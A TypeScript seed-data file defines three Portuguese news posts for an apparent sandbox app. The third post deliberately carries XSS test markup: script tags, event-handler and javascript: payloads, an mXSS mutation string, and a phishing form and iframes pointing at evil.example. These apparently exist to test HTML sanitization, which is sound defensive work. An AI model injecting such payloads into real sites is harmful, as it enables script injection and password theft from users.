import type { SandboxPost } from "./types";

// The news posts. "{media}" and "{embeds}" stand for the public content host's media and embed
// addresses, filled in when a post is answered. The third post carries hostile markup, as a
// compromised back office could send it.

const SEED: readonly SandboxPost[] = [
  {
    id: 3,
    created_at: "2024-03-05T07:09:00",
    updated_at: "2024-03-05T09:30:00",
    title: "Fibra de 1 Giga chega a Campinas",
    excerpt: "<p>O plano <strong>Fibra 1 Giga</strong> já está disponível em toda a cidade.</p>",
    content: [
      "<p>A partir deste mês, clientes de <strong>Campinas</strong> podem contratar o plano",
      " Fibra 1 Giga, com upload de 500 Mega.</p>",
      '<figure><img src="{media}/roteador.svg" alt="Roteador Wi-Fi 6">',
      "<figcaption>O novo roteador acompanha o plano.</figcaption></figure>",
      "<h3>Como contratar</h3><ul><li>Pelo aplicativo, na aba Suporte;</li>",
      "<li>Pelo telefone da central.</li></ul>",
      '<p>Veja os detalhes em <a href="https://orvia.example/planos">nosso site</a>.</p>',
    ].join(""),
    featured_media_url: "{media}/fibra-giga.svg",
    base_favorite_count: 41,
    favorited_by: [],
  },
  {
    id: 2,
    created_at: "2024-02-20T18:45:00",
    updated_at: "2024-02-21T08:00:00",
    title: "Conheça o Wi-Fi 6",
    excerpt: "<p>Mais velocidade para <em>todos</em> os aparelhos da casa.</p>",
    content: [
      "<p>O Wi-Fi 6 divide melhor a banda entre os aparelhos conectados.</p>",
      '<video poster="{media}/apresentacao-capa.svg">',
      '<source src="{media}/apresentacao.webm" type="video/webm"></video>',
      "<p>Faça o tour pela nossa central:</p>",
      '<iframe src="{embeds}/tour" title="Tour pela central" allowfullscreen></iframe>',
      "<p>Ouça a vinheta da campanha:</p>",
      '<audio src="{media}/vinheta.wav"></audio>',
    ].join(""),
    featured_media_url: "{media}/wifi6.svg",
    base_favorite_count: 1499,
    favorited_by: [],
  },
  {
    id: 1,
    created_at: "2024-01-10T10:00:00",
    updated_at: "2024-01-10T10:00:00",
    title: "Dicas de segurança na internet",
    excerpt: `<p>Proteja seus dados.<img src="x" onerror="alert('excerpt')"></p>`,
    content: [
      "<p>Nunca informe sua senha por telefone ou mensagem.</p>",
      `<script>alert("script")</script>`,
      `<img src="x" onerror="alert('onerror')">`,
      `<p onclick="alert('onclick')">Desconfie de links estranhos.</p>`,
      `<p><a href="javascript:alert('link')">Clique aqui</a></p>`,
      '<iframe src="https://evil.example/phishing"></iframe>',
      `<iframe srcdoc="<script>alert('srcdoc')</script>"></iframe>`,
      `<svg onload="alert('svg')"><circle r="5"></circle></svg>`,
      '<form action="https://evil.example/login"><input name="senha"><button>Entrar</button></form>',
      "<style>body { display: none }</style>",
      '<object data="https://evil.example/plugin"></object>',
      `<math><mtext><table><mglyph><style><img src=x onerror="alert('mxss')">`,
    ].join(""),
    featured_media_url: "{media}/seguranca.svg",
    base_favorite_count: 0,
    favorited_by: [],
  },
];

/** Fresh copies of the seeded posts, newest first. */
export function seedPosts(): SandboxPost[] {
  return structuredClone([...SEED]);
}
